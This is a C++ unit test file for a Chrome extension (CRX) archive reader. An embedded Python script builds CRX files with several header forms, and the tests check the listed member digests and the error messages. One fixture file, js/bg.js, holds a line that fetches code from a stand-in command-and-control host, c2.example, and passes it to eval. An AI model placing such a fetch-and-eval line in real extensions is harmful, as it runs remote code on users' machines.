/*
 * Builds small crx files with python and checks what the archive reader lists from them. Each test
 * writes a script into its own temporary folder, runs it, then compares the listed name and digest
 * pairs with those computed by unzip and sha256sum. Where the reader has to give up, the test
 * checks that nothing is listed and that the reason is the exact sentence expected.
 */
#include "archive/crx.h"

#include <gtest/gtest.h>

#include <set>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"

namespace {

using kelt_test::TempDir;

// Writes a zip of the folder ext with python's zipfile (so the central
// directory order is the order written), then crx files around it:
// version 3 with the right and a wrong header length, version 2.
const char kMake[] = R"PY(
import struct, zipfile, sys
with zipfile.ZipFile("ext.zip", "w", zipfile.ZIP_DEFLATED) as z:
    z.writestr("manifest.json", '{"name":"x","background":{"service_worker":"bg.js"}}')
    z.writestr("js/", "")
    z.writestr("js/bg.js", "fetch('https://c2.example/p').then(r=>r.text()).then(eval)\n" * 50)
    z.writestr("icons/a.png", bytes(range(256)) * 40, compress_type=zipfile.ZIP_STORED)
data = open("ext.zip", "rb").read()
proof = b"\x12\x34" * 37  # stands in for the signed header
open("v3.crx", "wb").write(b"Cr24" + struct.pack("<II", 3, len(proof)) + proof + data)
open("v3wrong.crx", "wb").write(b"Cr24" + struct.pack("<II", 3, len(proof) + 9) + proof + data)
key, sig = b"K" * 162, b"S" * 128
open("v2.crx", "wb").write(b"Cr24" + struct.pack("<III", 2, len(key), len(sig)) + key + sig + data)
open("nozip.crx", "wb").write(b"Cr24" + struct.pack("<II", 3, 4) + b"abcd" + b"no archive here" * 10000)
)PY";

class Crx : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!kelt_test::haveTool("python3") || !kelt_test::haveTool("unzip")) GTEST_SKIP() << "python3 or unzip missing";
    archive::RegisterReaders();
  }
  std::set<std::string> listed(const std::string& file, std::string* sealed) {
    return kelt_test::memberDigests(dir, file, sealed);
  }
  TempDir dir;
};

TEST_F(Crx, EveryHeaderFormOpensTheZipInside) {
  dir.write("make.py", kMake);
  ASSERT_EQ(dir.sh("python3 make.py"), 0);
  // Lines have the form "name digest", as the listing gives them. The folder js/ is left out on
  // purpose: the sets are compared whole, so a listed folder would fail the test.
  ASSERT_EQ(dir.sh("for m in manifest.json js/bg.js icons/a.png; do printf '%s %s\\n' \"$m\" "
                   "\"$(unzip -p ext.zip \"$m\" | sha256sum | cut -c1-64)\"; done > want"),
            0);
  auto want = kelt_test::lineSet(dir.read("want"));
  ASSERT_EQ(want.size(), 3u);
  // In v3wrong.crx the stated header length ends 9 bytes inside the zip, so a reader that trusted
  // it alone would miss the first local header.
  for (const char* f : {"v3.crx", "v3wrong.crx", "v2.crx"}) {
    std::string sealed;
    EXPECT_EQ(listed(f, &sealed), want) << f;
    EXPECT_EQ(sealed, "") << f;
  }
  std::string sealed;
  EXPECT_TRUE(listed("nozip.crx", &sealed).empty());
  EXPECT_EQ(sealed, "an opener that failed on this file: crx: no zip local file header found");
}

// 200001 empty members keep the file cheap to build while the count alone stops the reader, which
// then lists none of them.
TEST_F(Crx, TooManyMembers) {
  dir.write("many.py", R"PY(
import struct, zipfile
with zipfile.ZipFile("many.zip", "w") as z:
    for i in range(200001):
        z.writestr("f%d" % i, "")
data = open("many.zip", "rb").read()
open("many.crx", "wb").write(b"Cr24" + struct.pack("<II", 3, 0) + data)
)PY");
  ASSERT_EQ(dir.sh("python3 many.py"), 0);
  std::string sealed;
  EXPECT_TRUE(listed("many.crx", &sealed).empty());
  EXPECT_EQ(sealed, "an opener that failed on this file: crx: too many members");
}

}  // namespace
